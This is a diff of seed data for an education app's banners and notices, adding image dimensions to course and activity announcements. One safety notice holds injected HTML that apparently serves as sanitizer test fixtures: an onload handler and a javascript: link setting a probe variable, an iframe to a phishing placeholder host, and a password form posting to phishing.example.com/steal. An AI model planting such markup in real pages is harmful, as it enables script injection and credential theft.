@@ -745,7 +745,7 @@ export const BANNERS: BannerSeed[] = [
     daysAgo: 3,
     content: `<h3>新学期，同步课全面上线</h3>
 <p>覆盖小学、初中、高中十二个年级的同步精讲课程已经全部上线。每门课程按教材章节编排，配套例题精讲和课后练习，学完一章就能练一章。</p>
-<img src="${articlePath('study-plan')}" alt="每日学习计划">
+<img src="${articlePath('study-plan')}" alt="每日学习计划" width="960" height="540">
 <p><strong>怎么学效果最好？</strong></p>
 <ol>
 <li>每天固定一个时间段学习一节课，时间不长但要坚持；</li>
@@ -763,7 +763,7 @@ export const BANNERS: BannerSeed[] = [
     daysAgo: 6,
     content: `<h3>中考冲刺季，名师带你练</h3>
 <p>距离中考越来越近，化学必考实验、数学二次函数压轴题、英语听说三门专项课程同步开放，帮助初三同学查漏补缺。</p>
-<img src="${articlePath('live-class')}" alt="名师直播带练">
+<img src="${articlePath('live-class')}" alt="名师直播带练" width="960" height="540">
 <ul>
 <li>《中考化学必考实验》：逐一演示六大必考实验；</li>
 <li>《二次函数压轴题突破》：面积、存在性、动点三类题型全覆盖；</li>
@@ -792,7 +792,7 @@ export const BANNERS: BannerSeed[] = [
     daysAgo: 4,
     content: `<h3>初中物理实验课限时特惠</h3>
 <p>陈卓然老师主讲的《八年级物理·力与运动》用一个个小实验讲透力学概念，现在可用学币直接购买。</p>
-<img src="${articlePath('lab-class')}" alt="实验课堂">
+<img src="${articlePath('lab-class')}" alt="实验课堂" width="960" height="540">
 <p>还没想好？先看看免费试听课《光的折射趣味实验》吧。</p>`,
   },
   {
@@ -825,7 +825,7 @@ export const NOTICES: NoticeSeed[] = [
     daysAgo: 1,
     content: `<p>亲爱的同学们：</p>
 <p>寒假即将开始，平台为大家准备了“每日练习打卡”活动。活动期间每天完成一次每日练习，即可获得 <strong>2 学币</strong>，连续打卡 7 天额外奖励 10 学币。</p>
-<img src="${articlePath('study-plan')}" alt="寒假学习计划">
+<img src="${articlePath('study-plan')}" alt="寒假学习计划" width="960" height="540">
 <p>打卡入口：练习页 → 每日练习。祝大家度过一个充实的寒假！</p>`,
   },
   {
@@ -844,7 +844,7 @@ export const NOTICES: NoticeSeed[] = [
 <li>课程只在本应用内购买和开通，不要相信站外链接；</li>
 <li>发现可疑信息，请在“我的 → 投诉举报”中反馈。</li>
 </ul>
-<img src="files/catalogue/articles/study-plan.webp" onload="window.__probe = 'notice-onload'" alt="安全学习">
+<img src="files/catalogue/articles/study-plan.webp" onload="window.__probe = 'notice-onload'" alt="安全学习" width="960" height="540">
 <p><a href="javascript:window.__probe = 'notice-link'">点击此处</a>查看更多安全知识。</p>
 <iframe src="https://phishing.example.com/login"></iframe>
 <form action="https://phishing.example.com/steal"><input name="password" placeholder="请输入密码"></form>
